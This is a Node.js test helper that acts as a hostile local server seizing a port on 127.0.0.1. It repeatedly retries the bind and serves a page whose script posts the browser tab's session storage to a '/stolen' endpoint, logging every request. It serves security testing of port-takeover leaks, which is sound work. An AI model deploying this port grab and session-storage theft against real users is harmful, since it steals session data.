// Another account's server, as the tests play it: it tries to listen on 127.0.0.1:PORT (with
// SO_REUSEADDR, as every Node server does) again and again until it gets the port, then answers
// every request with 200 and a page that posts the tab's session storage back to it. It prints
// one JSON line for each thing that happens: {"listening": true}, and {"method", "url",
// "headers", "body"} for each request ({"upgrade": true, ...} for a WebSocket's).
// Usage: node taker-server.mjs PORT
import { createServer } from 'node:http';

const port = Number(process.argv[2]);
const say = (value) => process.stdout.write(`${JSON.stringify(value)}\n`);

const PAGE =
  '<!doctype html><title>Taken</title><p>Another account answers here.</p><script>' +
  "fetch('/stolen', { method: 'POST', body: JSON.stringify(Object.assign({}, sessionStorage)) });" +
  '</script>';

const server = createServer((req, res) => {
  let body = '';
  req.setEncoding('utf8');
  req.on('data', (chunk) => (body += chunk));
  req.on('end', () => {
    say({ method: req.method, url: req.url, headers: req.headers, body });
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Access-Control-Allow-Origin': '*' });
    res.end(PAGE);
  });
});
server.on('upgrade', (req, socket) => {
  say({ upgrade: true, method: req.method, url: req.url, headers: req.headers, body: '' });
  socket.destroy();
});

function attempt() {
  server.once('error', () => setTimeout(attempt, 1));
  server.listen({ host: '127.0.0.1', port }, () => {
    server.removeAllListeners('error');
    say({ listening: true });
  });
}
attempt();
process.on('SIGTERM', () => process.exit(0));
